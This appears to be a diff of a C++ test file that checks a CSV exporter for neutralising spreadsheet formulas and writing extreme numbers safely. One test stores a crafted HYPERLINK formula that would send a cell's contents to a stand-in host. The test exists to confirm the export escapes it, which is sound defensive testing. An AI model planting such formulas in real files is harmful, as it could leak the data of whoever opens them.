@@ -1,12 +1,17 @@
 #include "RecordSamples.h"
 
 #include "record/RecordCsv.h"
+#include "record/RecordRows.h"
 #include "record/RecordStore.h"
 
 #include <gtest/gtest.h>
 
 #include <QProcess>
+#include <QRegularExpression>
 #include <QTemporaryDir>
+
+#include <cmath>
+#include <limits>
 
 namespace {
 
@@ -34,18 +39,7 @@ QString Q(const std::string& s)
     return QString::fromStdString(s);
 }
 
-class Csv : public ::testing::Test {
-protected:
-    void SetUp() override
-    {
-        ASSERT_TRUE(dir.isValid());
-        StoreReport report;
-        store = RecordStore::Open(dir.filePath("Protokoll.sqlite").toStdString(), report);
-        ASSERT_TRUE(store);
-    }
-    QTemporaryDir dir;
-    std::unique_ptr<RecordStore> store;
-};
+using Csv = StoreInFolder;
 
 TEST_F(Csv, NamesOfEveryKindReadBackUnchangedBySpreadsheetRules)
 {
@@ -124,6 +118,12 @@ TEST(CsvFields, QuotedWhenASpreadsheetWouldSplitThemAndTheEventsFileBesideTheRun
         {"say \"hi\"", "\"say \"\"hi\"\"\""},
         {"two\nlines", "\"two\nlines\""}, {"cr\ronly", "\"cr\ronly\""},
         {"Grün", "Grün"},       {" padded ", " padded "},
+        // What a spreadsheet would run as a formula is shown as text.
+        {"=1+1", "'=1+1"},      {"+49 170", "'+49 170"},
+        {"-5 dB", "'-5 dB"},    {"@SUMME(A1)", "'@SUMME(A1)"},
+        {"\tx", "'\tx"},        {"\rx", "\"'\rx\""},
+        {"=A1,\"b\"", "\"'=A1,\"\"b\"\"\""},
+        {"a=b-c", "a=b-c"},     {" =1", " =1"},
     };
     for (const Case& c : fields)
         EXPECT_EQ(RecordCsv::Field(c.text), c.written) << c.text;
@@ -135,6 +135,87 @@ TEST(CsvFields, QuotedWhenASpreadsheetWouldSplitThemAndTheEventsFileBesideTheRun
     };
     for (const Case& c : paths)
         EXPECT_EQ(RecordCsv::EventsCsvPath(c.text), c.written);
+}
+
+TEST(CsvNumbers, EveryFiniteNumberIsWrittenWholeAndTheOthersAsEmptyFields)
+{
+    constexpr double inf = std::numeric_limits<double>::infinity();
+    struct Case {
+        double value;
+        int digits;
+        const char* written;  // null: the number itself, every digit
+    };
+    const Case cases[] = {
+        {412.5, 1, "412.5"},
+        {16.666, 2, "16.67"},
+        {95.25, 3, "95.250"},
+        {0, 2, "0.00"},
+        {-3.5, 0, "-4"},
+        {std::numeric_limits<double>::denorm_min(), 3, "0.000"},
+        {-1e308, 3, nullptr},
+        {1e308, 1, nullptr},
+        {std::numeric_limits<double>::max(), 17, nullptr},
+        {std::numeric_limits<double>::lowest(), 2, nullptr},
+        {std::nan(""), 2, ""},
+        {inf, 2, ""},
+        {-inf, 1, ""},
+    };
+    const QRegularExpression whole("^-?[0-9]{300,}\\.[0-9]*$");
+    for (const Case& c : cases) {
+        SCOPED_TRACE(testing::Message() << c.value << ", " << c.digits);
+        const std::string s = RecordRows::Number(c.value, c.digits);
+        if (c.written) {
+            EXPECT_EQ(s, c.written);
+        } else {
+            EXPECT_TRUE(whole.match(QString::fromStdString(s)).hasMatch()) << s;
+            EXPECT_EQ(std::strtod(s.c_str(), nullptr), c.value);
+        }
+    }
+}
+
+using CsvOfACraftedRecord = StoreInFolder;
+
+// Numbers out of range in the record are written as numbers or empty
+// fields, never as bytes of memory; texts that a spreadsheet would run are
+// exported as text while the record keeps them as typed.
+TEST_F(CsvOfACraftedRecord, NumbersOutOfRangeAndFormulasAreWrittenSafely)
+{
+    constexpr double inf = std::numeric_limits<double>::infinity();
+    RunRecord run = SampleRun();
+    run.Summary.Frames.MaxMs = -1e308;
+    run.Summary.Frames.P99Ms = inf;
+    run.Summary.Frames.MedianMs = 1e308;
+    run.Summary.MedianReactionMs = -inf;
+    const auto id = store->BeginRun(run);
+    ASSERT_TRUE(id);
+    const std::string note = "=HYPERLINK(\"http://x.invalid/?\"&A1;\"Klick\")";
+    ASSERT_TRUE(store->SetNote(*id, note));
+    ASSERT_TRUE(store->SetPatientCode(*id, "+0042"));
+
+    const QString path = dir.filePath("roh.csv");
+    int64_t runs = 0;
+    std::string error;
+    ASSERT_TRUE(RecordCsv::Export(*store, path.toStdString(), runs, error)) << error;
+    const QByteArray bytes = FileBytes(path);
+    const QByteArray afterMark = bytes.mid(3);
+    EXPECT_TRUE(QString::fromUtf8(afterMark).toUtf8() == afterMark) << "valid UTF-8 throughout";
+    EXPECT_FALSE(bytes.contains('\0'));
+
+    const QList<QStringList> rows = ReadWithPython(path);
+    ASSERT_EQ(rows.size(), 2);
+    ASSERT_EQ(rows[1].size(), rows[0].size());
+    auto field = [&](const char* name) { return rows[1][rows[0].indexOf(QString::fromUtf8(name))]; };
+    EXPECT_EQ(field("Bildabstand max. (ms)").toDouble(), -1e308);
+    EXPECT_EQ(field("Bildabstand Median (ms)").toDouble(), 1e308);
+    EXPECT_EQ(field("Bildabstand P99 (ms)"), "");
+    EXPECT_EQ(field("Median Reaktionszeit (ms)"), "");
+    EXPECT_EQ(field("Notiz"), "'" + Q(note));
+    EXPECT_EQ(field("Patientencode"), "'+0042");
+
+    const std::optional<RunRecord> kept = store->LoadRun(*id);
+    ASSERT_TRUE(kept);
+    EXPECT_EQ(kept->Summary.Note, note);
+    EXPECT_EQ(kept->Summary.PatientCode, "+0042");
 }
 
 }  // namespace
